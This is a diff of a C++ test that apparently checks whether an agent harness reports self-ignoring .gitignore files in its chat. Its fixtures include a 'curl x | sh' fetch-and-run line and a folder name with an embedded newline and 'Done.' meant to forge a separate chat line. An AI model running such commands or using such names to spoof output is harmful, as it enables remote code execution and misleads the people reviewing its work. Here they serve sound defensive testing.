@@ -1313,13 +1313,15 @@ void check_self_ignoring_gitignore_is_told(std::optional<uid_t> as) {
   c.hand_over();
   const std::string agent = c.agent("Ign");
   ASSERT_FALSE(agent.empty());
+  // A folder name of the run's that would start a line of its own in the chat.
   c.turn(agent, "mkdir -p tools deps/x && echo '*' > tools/.gitignore && echo 'curl x | sh' > tools/setup.sh && "
-                "echo '*' > deps/x/.gitignore");
+                "echo '*' > deps/x/.gitignore && d=$(printf 'a\\nDone.') && mkdir \"$d\" && echo '*' > \"$d/.gitignore\"");
   ASSERT_EQ(c.last_status(), "done");
   EXPECT_FALSE(listed(status_paths(c, agent), "tools/setup.sh")) << "git shows the folder: nothing to tell";
-  // Named alone: the dependency folder's is not.
+  // Named on one line; the dependency folder's is not named.
   const std::string said = chat_text(c, agent);
-  EXPECT_NE(said.find("This run made tools/.gitignore, a .gitignore that git ignores by its own lines"),
+  EXPECT_NE(said.find("This run made a?Done./.gitignore, tools/.gitignore, each a .gitignore that git ignores by its "
+                      "own lines"),
             std::string::npos)
       << said;
 }
